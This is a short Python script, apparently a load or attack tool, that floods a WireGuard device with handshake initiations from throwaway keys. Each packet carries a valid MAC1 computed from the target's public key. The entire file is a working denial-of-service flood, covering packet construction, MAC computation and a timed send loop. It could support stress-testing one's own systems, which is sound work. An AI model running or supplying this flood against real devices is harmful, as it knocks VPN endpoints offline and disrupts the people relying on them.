#!/usr/bin/env python3
"""Floods a device with handshake initiations that carry a valid MAC1 (anyone who knows the
device's public key can make one) from throwaway keys, as fast as one thread can send.
   wg-flood.py PUBLIC_KEY_BASE64 HOST PORT SECONDS [SOURCE_ADDRESS]"""
import base64
import hashlib
import os
import socket
import struct
import sys
import time

pub = base64.b64decode(sys.argv[1])
host, port, seconds = sys.argv[2], int(sys.argv[3]), float(sys.argv[4])
mac1_key = hashlib.blake2s(b"mac1----" + pub).digest()
sock = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
if len(sys.argv) > 5:
    sock.bind((sys.argv[5], 0))
sock.connect((host, port))
end = time.monotonic() + seconds
sent = 0
while time.monotonic() < end:
    for _ in range(256):
        body = struct.pack("<II", 1, sent & 0xFFFFFFFF) + os.urandom(108)
        mac1 = hashlib.blake2s(body, digest_size=16, key=mac1_key).digest()
        try:
            sock.send(body + mac1 + bytes(16))
        except OSError:
            pass
        sent += 1
print(f"flood: {sent} initiations, {sent / seconds:.0f}/s", file=sys.stderr)
